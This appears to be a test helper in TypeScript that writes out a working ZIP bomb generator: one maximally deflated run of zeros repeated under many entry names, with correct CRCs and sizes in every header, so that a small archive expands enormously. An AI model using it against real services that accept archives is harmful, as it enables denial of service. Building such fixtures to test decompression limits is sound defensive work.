/**
 * A ZIP bomb as an attacker builds it: one deflated run of zeros, stored
 * again under many names, with true sizes in every header. A few hundred KB
 * of archive that expands to `entries × entryBytes`.
 */
import { crc32 } from 'node:zlib';
import { deflateSync, strToU8 } from 'fflate';

export function zipBomb(names: readonly string[], entryBytes: number, extra: Record<string, Uint8Array> = {}): Uint8Array {
  const zeros = new Uint8Array(entryBytes);
  const bomb = { data: deflateSync(zeros, { level: 9 }), size: entryBytes, crc: crc32(zeros), method: 8 };
  const all = [
    ...Object.entries(extra).map(([name, data]) => ({ name, data, size: data.length, crc: crc32(data), method: 0 })),
    ...names.map((name) => ({ name, ...bomb })),
  ];
  const parts: Uint8Array[] = [];
  const central: Uint8Array[] = [];
  let offset = 0;
  for (const e of all) {
    const name = strToU8(e.name);
    const local = new Uint8Array(30 + name.length);
    const v = new DataView(local.buffer);
    v.setUint32(0, 0x04034b50, true);
    v.setUint16(4, 20, true);
    v.setUint16(6, 0x800, true);
    v.setUint16(8, e.method, true);
    v.setUint32(14, e.crc, true);
    v.setUint32(18, e.data.length, true);
    v.setUint32(22, e.size, true);
    v.setUint16(26, name.length, true);
    local.set(name, 30);
    const dir = new Uint8Array(46 + name.length);
    const d = new DataView(dir.buffer);
    d.setUint32(0, 0x02014b50, true);
    d.setUint16(4, 20, true);
    d.setUint16(6, 20, true);
    d.setUint16(8, 0x800, true);
    d.setUint16(10, e.method, true);
    d.setUint32(16, e.crc, true);
    d.setUint32(20, e.data.length, true);
    d.setUint32(24, e.size, true);
    d.setUint16(28, name.length, true);
    d.setUint32(42, offset, true);
    dir.set(name, 46);
    parts.push(local, e.data);
    central.push(dir);
    offset += local.length + e.data.length;
  }
  const dirBytes = central.reduce((n, c) => n + c.length, 0);
  const end = new Uint8Array(22);
  const ev = new DataView(end.buffer);
  ev.setUint32(0, 0x06054b50, true);
  ev.setUint16(8, all.length, true);
  ev.setUint16(10, all.length, true);
  ev.setUint32(12, dirBytes, true);
  ev.setUint32(16, offset, true);
  const out = new Uint8Array(offset + dirBytes + 22);
  let at = 0;
  for (const p of [...parts, ...central, end]) {
    out.set(p, at);
    at += p.length;
  }
  return out;
}
